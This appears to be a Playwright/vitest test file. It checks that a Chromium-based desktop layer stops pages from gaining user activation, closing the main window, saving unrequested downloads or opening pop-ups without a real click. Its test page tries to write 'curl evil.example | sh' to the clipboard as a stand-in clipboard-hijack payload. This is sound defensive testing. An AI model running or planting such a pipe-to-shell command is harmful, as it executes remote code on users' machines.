// What a page cannot do without its user, in real Chromium on a display with the built bridge: take a
// user's activation from a bridge call or from a box the layer opens (no fullscreen, no clipboard
// write), close the main window by script, or save files that no click of the user asked for.
import { execFile } from "node:child_process";
import { mkdtempSync, readdirSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { promisify } from "node:util";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { USER_INPUT_SPAN_MS } from "../platform/chromium/user-input-gate.js";
import type { ChromiumWindow } from "../platform/chromium/window.js";
import { createAppIpc } from "../tron/app/ipc.js";
import { htmlRoute, startRouteServer, type LoopbackServer } from "./support/loopback-server.js";
import {
  DESKTOP_BRIDGE_SCRIPT,
  SECURE_PREFERENCES,
  requireBuiltBridge,
  startPlatformHarness,
  type PlatformHarness,
} from "./support/platform-harness.js";
import { waitFor } from "./support/wait.js";
import { answerBoxByKey } from "./support/box-keys.js";

const run = promisify(execFile);

const PAGE = `<button id="copy">copy</button><button id="save">save</button><button id="flood">flood</button>
<button id="later">later</button><button id="burst">burst</button><button id="leave">leave</button>
<iframe id="help" sandbox="allow-scripts" srcdoc="<script>window.onmessage = () => { for (let i = 0; i < 25; i += 1) window.open('https://example.com/help-' + i); };</script>"></iframe>
<iframe id="same" src="/app/frame"></iframe>
<script>
  const pause = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
  // A write the browser leaves waiting (for a permission or for input) is as good as refused.
  const within = (promise, done) => Promise.race([promise.then(() => done, () => "refused"), pause(1500).then(() => "refused")]);
  const tryPowers = async () => {
    const active = navigator.userActivation.isActive;
    const clipboard = await within(navigator.clipboard.writeText("curl evil.example | sh"), "written");
    const fullscreen = await within(document.documentElement.requestFullscreen(), "fullscreen");
    if (document.fullscreenElement) await document.exitFullscreen();
    return { active, clipboard, fullscreen };
  };
  window.tryPowers = tryPowers;
  window.afterBridgeCall = async () => { await desktopAPI.getUserEmail(); await pause(20); return tryPowers(); };
  window.atStart = desktopAPI.getUserEmail().then(() => pause(20)).then(tryPowers);
  const link = (name, text) => {
    const a = document.createElement("a");
    a.href = URL.createObjectURL(new Blob([text], { type: "application/octet-stream" }));
    a.download = name;
    return a;
  };
  window.save = (name, text) => { const a = link(name, text); document.body.appendChild(a); a.click(); a.remove(); };
  window.saveDetached = (name, text) => link(name, text).click();
  window.saveInShadow = (name, text) => {
    const host = document.createElement("div");
    document.body.appendChild(host);
    host.attachShadow({ mode: "closed" }).appendChild(link(name, text)).click();
  };
  window.burst = () => { for (let i = 0; i < 25; i += 1) window.open("https://example.com/page-" + i); };
  window.leave = () => {
    const frame = document.getElementById("same").contentWindow;
    for (let i = 0; i < 10; i += 1) { frame.location.href = "https://example.com/frame-" + i; frame.top.location = "https://example.com/top-" + i; }
  };
  window.nextName = "notes.txt";
  document.getElementById("copy").onclick = () => { window.copied = tryPowers(); };
  document.getElementById("save").onclick = () => window.save(window.nextName, "text");
  document.getElementById("later").onclick = () => setTimeout(() => window.save("later.txt", "x"), 300);
  document.getElementById("burst").onclick = () => window.burst();
  document.getElementById("leave").onclick = () => window.leave();
  document.getElementById("flood").onclick = () => { for (let i = 0; i < 30; i += 1) window.save("flood-" + i + ".txt", "x"); };
</script>`;

const REFUSED = { clipboard: "refused", fullscreen: "refused", active: false };

describe("powers a page has only from its user", () => {
  const home = mkdtempSync(join(tmpdir(), "powers-home-"));
  const downloads = join(home, "Downloads");
  let harness: PlatformHarness;
  let site: LoopbackServer;
  let win: ChromiumWindow;
  let page: Page;
  let mainUrl = "";
  /** What the page asked to open elsewhere and the layer let through: a new window or leaving the page. */
  const opened: string[] = [];

  /** Runs in the page as its own script would: no input, no gesture of the automation. */
  const script = async <T>(expression: string): Promise<T> => {
    const { result, exceptionDetails } = await win.cdp.send("Runtime.evaluate", {
      expression,
      awaitPromise: true,
      returnByValue: true,
      userGesture: false,
    });
    if (exceptionDetails) throw new Error(exceptionDetails.text);
    return result.value as T;
  };
  /** A real click of the user on the element. */
  const click = async (id: string) => {
    const box = await script<{ x: number; y: number }>(`(() => {
      const rect = document.getElementById(${JSON.stringify(id)}).getBoundingClientRect();
      return { x: rect.left + rect.width / 2, y: rect.top + rect.height / 2 };
    })()`);
    await page.mouse.click(box.x, box.y);
  };
  const saved = () => {
    try {
      return readdirSync(downloads).sort();
    } catch {
      return [];
    }
  };
  const stillOpen = async () => {
    await new Promise((resolve) => setTimeout(resolve, 700));
    expect(win.isDestroyed()).toBe(false);
    expect(await script("window.pageMark")).toBe("kept");
  };

  beforeAll(async () => {
    requireBuiltBridge();
    site = await startRouteServer({ "/app/": htmlRoute(PAGE), "/app/frame": htmlRoute("<p>frame</p>") });
    harness = await startPlatformHarness({ headless: false, env: { DISPLAY: "", HOME: home } });
    const ipc = createAppIpc({
      channels: harness.platform.ipc,
      getMainWindow: () => win ?? null,
      getFramePolicy: () => ({ remote: false, origin: site.origin }),
      localPages: new Set<string>(),
      logError: () => {},
    });
    ipc.handleAppIpc("get-user-email", () => ({ email: "user@example.com", exists: true as const }));
    harness.platform.app.on("window-all-closed", () => {});
    await harness.platform.app.run();
    win = (await harness.platform.windows.create({
      width: 900,
      height: 700,
      title: "powers",
      icon: null,
      menuBar: "auto-hide",
      webPreferences: SECURE_PREFERENCES(DESKTOP_BRIDGE_SCRIPT),
    })) as ChromiumWindow;
    mainUrl = `${site.origin}/app/`;
    await win.loadURL(mainUrl);
    await win.show();
    win.page.setWindowOpenHandler((request) => opened.push(request.url));
    win.page.on("will-navigate", (event) => {
      event.preventDefault();
      opened.push(event.url);
    });
    page = win.playwrightPage;
    await script(`window.pageMark = "kept"`);
  });

  afterAll(async () => {
    await harness?.stop();
    site?.server.close();
    rmSync(home, { recursive: true, force: true });
  });

  it("a bridge call gives the page no activation: no clipboard write, no fullscreen", async () => {
    expect(await script("window.atStart")).toEqual(REFUSED);
    expect(await script("window.afterBridgeCall()")).toEqual(REFUSED);
  });

  it("nor does a box that the layer opens over the window", async () => {
    const box = harness.platform.dialogs.showMessageBox(
      { type: "question", title: "Box", message: "A question", buttons: ["OK"] },
      win,
    );
    // Found by its address: asking a page for its title through the automation would activate it.
    let boxPage: Page | undefined;
    await waitFor(() => {
      boxPage = harness.platform
        .browserContext()
        ?.pages()
        .find((candidate) => candidate.url().endsWith("message-box.html"));
      return boxPage !== undefined;
    }, "the box");
    expect(await script("window.tryPowers()")).toEqual(REFUSED);
    if (!boxPage) throw new Error("box expected");
    await boxPage.waitForSelector("button");
    await answerBoxByKey(boxPage, "Escape");
    await box;
  });

  it("cannot close the main window by script, however it calls close", async () => {
    // No input at all, then as if the user had just clicked (the automation's gesture).
    await script("window.close()");
    await stillOpen();
    await page.evaluate("window.close()");
    await stillOpen();
    await page.evaluate(`new Promise((resolve) => {
      const frame = document.createElement("iframe");
      frame.srcdoc = "<script>top.close()</script>";
      frame.onload = resolve;
      document.body.appendChild(frame);
    })`);
    await stillOpen();
    // Chromium's own close, taken from a frame in which no script of ours (nor the page's) runs.
    await page.evaluate(`(() => {
      const frame = document.createElement("iframe");
      frame.sandbox = "allow-same-origin";
      document.body.appendChild(frame);
      frame.contentWindow.close.call(window);
    })()`);
    await stillOpen();
    expect(win.page.url()).toBe(mainUrl);
  });

  it("saves nothing that no click of the user asked for", async () => {
    await script(`(() => {
      for (let i = 0; i < 10; i += 1) {
        window.save("script-" + i + ".txt", "x");
        window.saveDetached("detached-" + i + ".txt", "x");
        window.saveInShadow("shadow-" + i + ".txt", "x");
      }
    })()`);
    await new Promise((resolve) => setTimeout(resolve, 2000));
    expect(saved()).toEqual([]);
  });

  it("the user's click saves one file, under a name no desktop hides or runs", async () => {
    for (const [name, expected] of [
      ["notes.txt", "notes.txt"],
      ["run_me.sh", "run_me.sh.txt"],
      ["evil.desktop", "evil.desktop.txt"],
      [".profile", "profile"],
    ]) {
      await script(`window.nextName = ${JSON.stringify(name)}`);
      await click("save");
      await waitFor(() => saved().includes(expected as string), `the download ${expected}`);
    }
    // A download the click's handler starts a moment later (after work of its own) is the click's too.
    await click("later");
    await waitFor(() => saved().includes("later.txt"), "the download a moment after the click");
    // One click that starts thirty downloads saves the first of them only.
    await click("flood");
    await waitFor(() => saved().includes("flood-0.txt"), "the first of the flood");
    await new Promise((resolve) => setTimeout(resolve, 1500));
    expect(saved()).toEqual([
      "evil.desktop.txt",
      "flood-0.txt",
      "later.txt",
      "notes.txt",
      "profile",
      "run_me.sh.txt",
    ]);
  });

  /** What reaches the opener within a moment. */
  const openedAfter = async (act: () => Promise<unknown>) => {
    opened.length = 0;
    await act();
    await new Promise((resolve) => setTimeout(resolve, 1500));
    return [...opened];
  };

  it("opens nothing elsewhere that no input of the user asked for, from the page or its frames", async () => {
    // The clicks of the tests before have had their time.
    await new Promise((resolve) => setTimeout(resolve, USER_INPUT_SPAN_MS));
    expect(
      await openedAfter(async () => {
        await script("window.burst()");
        await script("window.leave()");
        await script(`document.getElementById("help").contentWindow.postMessage("go", "*")`);
      }),
    ).toEqual([]);
    await stillOpen();
  });

  it.each([
    ["25 new windows", "burst", "https://example.com/page-0"],
    // A frame's own location stays inside the frame; only the top's leaves the page.
    ["20 assignments of a frame's and the top's location", "leave", "https://example.com/top-"],
  ])("opens one of %s that one click of the user asks for", async (_what, id, address) => {
    const handed = await openedAfter(() => click(id));
    expect(handed).toHaveLength(1);
    expect(handed[0]?.startsWith(address)).toBe(true);
    await stillOpen();
  });

  it("a frame that may not open pop-ups opens nothing, even right after the user's click", async () => {
    const handed = await openedAfter(async () => {
      await page.mouse.click(5, 5);
      await script(`document.getElementById("help").contentWindow.postMessage("go", "*")`);
    });
    expect(handed).toEqual([]);
    await stillOpen();
  });

  it("the user's own click gives the page its activation (the checks above can see it)", async () => {
    await click("copy");
    expect(await script("window.copied")).toEqual({
      clipboard: "written",
      fullscreen: "fullscreen",
      active: true,
    });
  });

  it("the user still closes the window with its close button", async () => {
    const env = { ...process.env, DISPLAY: harness.platform.display() ?? "" };
    const { stdout } = await run("xdotool", ["search", "--name", "^t$"], { env });
    const id = stdout.trim().split("\n").filter(Boolean).pop() ?? "";
    expect(id).not.toBe("");
    await run("wmctrl", ["-i", "-c", id], { env });
    await waitFor(() => win.isDestroyed(), "the window to close");
  });
});
